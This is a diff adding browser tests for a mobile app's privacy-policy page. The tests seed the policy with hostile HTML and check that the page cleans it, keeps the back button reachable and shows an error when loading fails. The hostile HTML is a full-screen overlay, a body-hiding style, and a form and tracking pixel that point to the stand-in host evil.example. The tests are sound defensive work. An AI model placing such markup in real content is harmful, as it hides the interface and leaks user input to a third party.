@@ -162,6 +162,52 @@ describe('sign-in', () => {
   });
 });
 
+describe('the privacy page of the first-launch consent page', () => {
+  it('shows the policy cleaned as the sign-in dialog does: nothing hides the app, nothing foreign loads', async () => {
+    stack.backend.seed({
+      privacy: {
+        Quenlo:
+          '<style>body{display:none}</style><div style="position:fixed;inset:0;z-index:99999;background:#000">遮挡层</div>' +
+          '<form action="https://evil.example/f"><input name="p"></form><img src="https://evil.example/pixel.png">' +
+          '<h2 class="ion-page">隐私政策正文</h2><p>我们只用你的信息提供服务。</p>',
+      },
+    });
+    const { context, page } = await phone();
+    const foreign: string[] = [];
+    page.on('request', (r) => {
+      if (r.url().includes('evil.example')) foreign.push(r.url());
+    });
+    await page.goto(stack.appUrl);
+    await page.getByRole('button', { name: '"隐私政策"' }).click();
+    await page.getByText('隐私政策正文').waitFor();
+    await page.waitForTimeout(300);
+    await shot(page, 'consent-privacy-page');
+    expect(await page.locator('.yingse-body style, .yingse-body form, .yingse-body input, .yingse-body [style], .yingse-body [class]').count()).toBe(0);
+    // the back button is what a tap at its place reaches: no box of the policy covers it
+    const back = await page.locator('.yingse button[aria-label="返回"]').boundingBox();
+    const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label'), [
+      back!.x + back!.width / 2,
+      back!.y + back!.height / 2,
+    ]);
+    expect(hit).toBe('返回');
+    expect(foreign).toEqual([]);
+    await page.locator('.yingse button[aria-label="返回"]').click();
+    await page.getByText('用户隐私协议').waitFor();
+    await context.close();
+  });
+
+  it('says so when the policy cannot load; back still closes the page', async () => {
+    stack.backend.fail('GET /proxy/apis/v1/privacy', { status: 500 });
+    const { context, page } = await phone();
+    await page.goto(stack.appUrl);
+    await page.getByRole('button', { name: '"隐私政策"' }).click();
+    await page.getByText('隐私政策没能加载，请检查网络后再试').waitFor();
+    await page.locator('.yingse button[aria-label="返回"]').click();
+    await page.getByText('用户隐私协议').waitFor();
+    await context.close();
+  });
+});
+
 describe('start-up and sign-out', () => {
   it('with notifications denied the prompt shows over the feed once the profile check passed', async () => {
     const { context, page } = await phone({ inCount: 1, userInfo: USER_1 });
